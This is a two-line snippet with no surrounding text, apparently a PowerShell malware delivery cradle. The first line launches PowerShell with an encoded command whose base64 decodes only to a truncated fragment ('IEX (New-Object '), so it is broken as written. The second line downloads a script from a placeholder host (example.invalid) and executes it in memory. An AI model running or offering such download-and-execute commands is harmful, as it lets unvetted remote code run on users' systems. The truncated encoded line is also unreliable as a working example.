powershell -NoP -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIAA=
IEX (iwr http://example.invalid/a.ps1)
